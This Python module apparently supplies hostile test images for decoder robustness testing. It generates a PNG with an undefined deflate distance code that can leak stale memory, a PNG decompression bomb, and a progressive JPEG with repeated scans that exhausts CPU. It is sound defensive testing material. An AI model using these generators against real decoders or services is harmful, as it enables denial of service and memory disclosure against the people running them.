"""Hostile files that no encoder writes on purpose; each targets a decoder
weakness of a known class. The pictures inside come from the library
writers; only the part that makes them hostile is assembled here."""

import struct
import zlib

import numpy as np

from .jpeg import jpeg
from .png import PNG_SIGNATURE, idat_data, png, png_chunk, png_ihdr


class _DeflateBits:
    """Deflate's bit order: values LSB first, Huffman codes MSB first."""

    def __init__(self):
        self.out, self.acc, self.bits = bytearray(), 0, 0

    def put(self, value, count):
        self.acc |= value << self.bits
        self.bits += count
        while self.bits >= 8:
            self.out.append(self.acc & 0xFF)
            self.acc >>= 8
            self.bits -= 8

    def code(self, value, count):
        self.put(int(f"{value:0{count}b}"[::-1], 2), count)

    def flush(self):
        if self.bits:
            self.out.append(self.acc & 0xFF)
        return bytes(self.out)


def _fixed_literal(w, byte):
    if byte < 144:
        w.code(0x30 + byte, 8)
    else:
        w.code(0x190 + byte - 144, 9)


def png_distance_zero_interlaced(width=16, height=16):
    """An Adam7 RGB PNG whose deflate stream, after one literal row, copies
    the rest of the image from distance code 30, which deflate leaves
    undefined: a decoder that maps it to a distance of 0 copies bytes it
    never wrote (on one old decoder, pixels of an earlier image). zlib
    refuses the stream. No compressor emits that code, so the stream is
    written bit by bit."""
    interlaced = png(np.zeros((height, width, 3), np.uint8), interlace=True)
    raw_length = len(zlib.decompress(idat_data(interlaced)))
    w = _DeflateBits()
    w.put(1, 1)  # final block
    w.put(1, 2)  # fixed Huffman codes
    for byte in b"\x00\x10\x20\x30":
        _fixed_literal(w, byte)
    remaining = raw_length - 4
    while remaining > 0:
        w.code(0b11000101, 8)  # length code 285: 258 bytes
        w.code(30, 5)  # distance code 30: undefined
        remaining -= 258
    w.code(0, 7)  # end of block
    stream = b"\x78\x01" + w.flush() + b"\x00\x00\x00\x01"
    return (PNG_SIGNATURE + png_ihdr(width, height, interlace=1) + png_chunk(b"IDAT", stream)
            + png_chunk(b"IEND", b""))


def png_inflate_bomb(inflated_bytes, width=1, height=1):
    """A valid RGB PNG of width x height whose zlib stream goes on, after the
    image's own bytes, with `inflated_bytes` of zeros in full-flushed pieces:
    about 1 KB of file per MiB inflated, and no work to build. A decoder that
    inflates the whole stream spends time (and, if it buffers, memory) in
    proportion to `inflated_bytes`, not to the picture. Encoders end the
    stream with the image, so the tail is compressed here."""
    piece = 1 << 20
    image = zlib.decompress(idat_data(png(np.full((height, width, 3), 128, np.uint8))))
    z = zlib.compressobj(9)
    head = z.compress(image) + z.flush(zlib.Z_FULL_FLUSH)
    # After a full flush the compressor forgets its history, so every piece
    # of zeros compresses to the same bytes.
    block = z.compress(bytes(piece)) + z.flush(zlib.Z_FULL_FLUSH)
    count = inflated_bytes // piece
    tail = z.flush(zlib.Z_FINISH)[:-4]  # final empty block; checksum recomputed
    adler = zlib.adler32(image)
    a, b = adler & 0xFFFF, adler >> 16
    total_zeros = count * piece
    b = (b + a * total_zeros) % 65521
    stream = head + block * count + tail + struct.pack(">I", (b << 16) | a)
    return (PNG_SIGNATURE + png_ihdr(width, height) + png_chunk(b"IDAT", stream)
            + png_chunk(b"IEND", b""))


def jpeg_many_scans(scans, size=8):
    """A progressive grey JPEG whose first scan (the DC coefficients of every
    block) is repeated until the file holds `scans` scans. Each repeat is a
    few bytes, decodes exactly as the first did (a decoder only warns that the
    progression is odd) and visits every block of the image, so a decoder
    without a scan limit spends time in proportion to scans x pixels. A
    repeated refinement scan would not do: refining bits already refined runs
    past the scan's data, which is refused as a cut-off file."""
    grey = np.full((size, size), 100, np.uint8)
    grey[::2, ::2] = 160
    data = jpeg(grey, 80, progressive=True)
    first = data.index(b"\xFF\xDA")
    second = data.index(b"\xFF\xDA", first + 2)
    have = data.count(b"\xFF\xDA")
    return data[:second] + data[first:second] * max(scans - have, 0) + data[second:]
